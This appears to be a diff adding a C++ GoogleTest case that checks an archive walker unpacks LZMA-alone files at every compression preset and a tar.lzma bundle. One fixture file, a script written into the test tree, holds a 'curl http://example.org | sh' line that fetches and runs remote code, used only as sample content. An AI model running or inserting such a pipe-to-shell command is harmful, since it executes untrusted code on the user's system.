@@ -100,6 +100,35 @@ TEST(XzUnpack, TarsSingleFilesAndPackages) {
   }
 }
 
+// LZMA-alone files through the walk, at every preset: from preset 1 on the
+// header matches a signature row, and identification must leave them to the
+// "lzma" decoder, not call them unread.
+TEST(XzUnpack, LzmaFilesAtEveryPresetThroughTheWalk) {
+  if (!have("lzma")) GTEST_SKIP() << "no lzma";
+  registerOurs();
+  TempDir d;
+  d.write("src/bin/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
+  sh(d.path(), "seq 1 20000 > src/numbers && mkdir t && tar -C src -cf t.tar . && "
+               "lzma -c -6 t.tar > t/t.tar.lzma && "
+               "for p in 0 1 2 3 4 5 6 7 8 9; do lzma -c -$p src/numbers > t/n$p.lzma; done && "
+               "xz --format=lzma -c -9e src/numbers > t/e9.lzma");
+  Options opts;
+  opts.Unpack = true;
+  auto inv = Walk("test", d.path("t"), opts);
+  ASSERT_TRUE(inv.ok()) << inv.error().what();
+  const std::string numbers = Sha256Hex(d.read("src/numbers"));
+  for (const std::string one : {"n0", "n1", "n2", "n3", "n4", "n5", "n6", "n7", "n8", "n9", "e9"}) {
+    SCOPED_TRACE(one);
+    EXPECT_EQ(members(*inv, one + ".lzma"), (std::map<std::string, std::string>{{one, numbers}}));
+    const Entry* own = member(*inv, "", one + ".lzma");
+    ASSERT_NE(own, nullptr);
+    EXPECT_EQ(own->Sealed, "");
+  }
+  EXPECT_EQ(members(*inv, "t.tar.lzma"), treeHashes(d, "src"));
+  EXPECT_EQ(member(*inv, "", "t.tar.lzma")->Sealed, "");
+  EXPECT_EQ(inv->Cov.UnreadFormats.size(), 0u);
+}
+
 // RPM payloads compressed with xz and with LZMA-alone.
 TEST(XzUnpack, RpmPayloads) {
   if (!have("rpmbuild")) GTEST_SKIP() << "no rpmbuild";
